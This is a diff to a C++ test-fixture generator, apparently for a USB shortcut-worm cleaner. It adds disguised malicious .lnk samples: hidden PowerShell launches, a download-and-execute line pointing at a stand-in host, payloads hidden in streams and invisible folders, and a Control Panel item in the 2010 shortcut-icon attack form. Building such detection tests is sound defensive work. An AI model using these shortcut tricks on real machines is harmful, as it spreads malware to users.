@@ -155,6 +155,8 @@ struct LinkSpec {
   DWORD targetAttributes = FILE_ATTRIBUTE_ARCHIVE;
   unsigned showCommand = SW_SHOWNORMAL;
   unsigned driveType = DRIVE_FIXED;  // of the target's volume
+  std::string rawIdList;      // ID list items as they are (without size and terminator); empty: none
+  size_t extraBlock = 0;      // a tracker-like block of this many bytes before the terminal block
 };
 
 enum : uint32_t {
@@ -262,7 +264,7 @@ void counted(Bytes &out, const std::wstring &text) {
 
 std::string shortcut(const LinkSpec &spec) {
   uint32_t flags = kIsUnicode;
-  if (spec.idList) flags |= kHasLinkTargetIDList;
+  if (spec.idList || !spec.rawIdList.empty()) flags |= kHasLinkTargetIDList;
   if (!spec.target.empty()) flags |= kHasLinkInfo;
   if (!spec.workingDir.empty()) flags |= kHasWorkingDir;
   if (!spec.arguments.empty()) flags |= kHasArguments;
@@ -284,6 +286,11 @@ std::string shortcut(const LinkSpec &spec) {
 
   std::wstring idTarget = spec.target.empty() ? spec.envTarget : spec.target;
   if (spec.idList) idList(out, idTarget, spec.targetAttributes & FILE_ATTRIBUTE_DIRECTORY);
+  if (!spec.rawIdList.empty()) {
+    out.u16((unsigned)spec.rawIdList.size() + 2);
+    out.append(spec.rawIdList);
+    out.u16(0);
+  }
   if (!spec.target.empty()) linkInfo(out, spec);
   if (!spec.workingDir.empty()) counted(out, spec.workingDir);
   if (!spec.arguments.empty()) counted(out, spec.arguments);
@@ -298,6 +305,11 @@ std::string shortcut(const LinkSpec &spec) {
     wideTarget.zeros(520 - wideTarget.size());
     out.append(ansiTarget.str());
     out.append(wideTarget.str());
+  }
+  if (spec.extraBlock) {
+    out.u32((uint32_t)spec.extraBlock);
+    out.u32(0xA0000003);
+    out.append(junk(11, spec.extraBlock - 8));
   }
   out.u32(0);  // terminal block
   return out.str();
@@ -500,6 +512,85 @@ std::vector<Entry> clean() {
   };
 }
 
+// My Computer, the Control Panel, then an item naming the file it loads
+// (the form of the 2010 shortcut-icon attack).
+std::string controlPanelItem(const std::wstring &path) {
+  Bytes list;
+  list.u16(0x14);
+  list.append(raw("\x1F\x50\xE0\x4F\xD0\x20\xEA\x3A\x69\x10\xA2\xD8\x08\x00\x2B\x30\x30\x9D"));
+  list.u16(0x14);
+  list.append(raw("\x2E\x80\x20\x20\xEC\x21\xEA\x3A\x69\x10\xA2\xDD\x08\x00\x2B\x30\x30\x9D"));
+  Bytes item;
+  item.u16(0);
+  item.append(raw("\x00\x00\x00\x00\x6A\x00\x00\x00"));
+  item.wide(path);
+  item.u16(0);
+  item.u16(0);
+  item.put16(0, (unsigned)item.size());
+  list.append(item.str());
+  return list.str();
+}
+
+// One shortcut of each kind that slipped past the check before, and the
+// user's own that must stay unticked: a forfiles shortcut that starts
+// PowerShell; a picture's name before ".lnk" on a PowerShell shortcut; cmd
+// with /c glued to a payload in a hidden and system folder; a target in a
+// folder whose name cannot be seen (not there); a payload named with a
+// trailing dot and through a stream; a Control Panel item into the stick;
+// a shortcut of 300 KiB whose last block runs past what is read; a
+// portable program's launcher and a PowerShell shortcut with its own & (the
+// user's).
+std::vector<Entry> newClasses() {
+  LinkSpec forfiles;
+  forfiles.target = L"C:\\WINDOWS\\system32\\forfiles.exe";
+  forfiles.arguments = L"/p C:\\WINDOWS /m win.ini /c \"powershell -w hidden -c Start-Process E:\\_\\x.exe\"";
+  LinkSpec picture;
+  picture.target = L"C:\\WINDOWS\\System32\\WindowsPowerShell\\v1.0\\powershell.exe";
+  picture.arguments = L"-w hidden -c \"iex (New-Object Net.WebClient).DownloadString('http://x/a')\"";
+  LinkSpec glued;
+  glued.target = kCmd;
+  glued.arguments = L"/c_\\x.exe";
+  LinkSpec invisible;
+  invisible.target = std::wstring(L"E:\\") + kNbsp + L"\\" + kNbsp + L".exe";
+  LinkSpec dot;
+  dot.target = L"C:\\WINDOWS\\system32\\wscript.exe";
+  dot.arguments = L"//e:vbscript \"payload.dat. \"";
+  LinkSpec stream;
+  stream.target = L"C:\\WINDOWS\\system32\\wscript.exe";
+  stream.arguments = L"//e:vbscript readme.txt:x.vbs";
+  LinkSpec cpl;
+  cpl.rawIdList = controlPanelItem(L"E:\\~WTR4141.tmp");
+  LinkSpec big;
+  big.target = L"E:\\readme.txt";
+  big.extraBlock = 300 << 10;
+  LinkSpec portable;
+  portable.envTarget = L"%COMSPEC%";
+  portable.arguments = L"/C start \"\" \"%CD%\\bin\\app.exe\" --portable";
+  LinkSpec powershell;
+  powershell.target = L"C:\\WINDOWS\\System32\\WindowsPowerShell\\v1.0\\powershell.exe";
+  powershell.arguments = L"-NoExit -Command \"& { Get-ChildItem | Out-Host }\"";
+  return {
+      folder(L"_", H | S),
+      file(L"_\\x.exe", program(21)),
+      file(L"_\\说明.txt", "我的\r\n"),
+      file(L"payload.dat", program(22), H | S),
+      file(L"readme.txt", "read me\r\n"),
+      file(L"~WTR4141.tmp", program(23), H | S),
+      folder(L"bin"),
+      file(L"bin\\app.exe", program(24)),
+      link(L"forfiles.lnk", forfiles),
+      link(L"假期照片.jpg.lnk", picture),
+      link(L"glued.lnk", glued),
+      link(L"invisible.lnk", invisible),
+      link(L"dot.lnk", dot),
+      link(L"stream.lnk", stream),
+      link(L"Copy of Shortcut to.lnk", cpl),
+      link(L"big.lnk", big),
+      link(L"App.lnk", portable),
+      link(L"PowerShell.lnk", powershell),
+  };
+}
+
 struct Fixture {
   const wchar_t *name;
   std::vector<Entry> (*entries)();
@@ -508,7 +599,7 @@ struct Fixture {
 const Fixture kFixtures[] = {
     {L"shortcut-worm", shortcutWorm}, {L"autorun-worm", autorunWorm}, {L"folder-icon", folderIcon},
     {L"installer", installer},        {L"clean", clean},
-    {L"fake-bin", fakeBin},
+    {L"fake-bin", fakeBin},           {L"new-classes", newClasses},
 };
 
 // ---- make ------------------------------------------------------------------
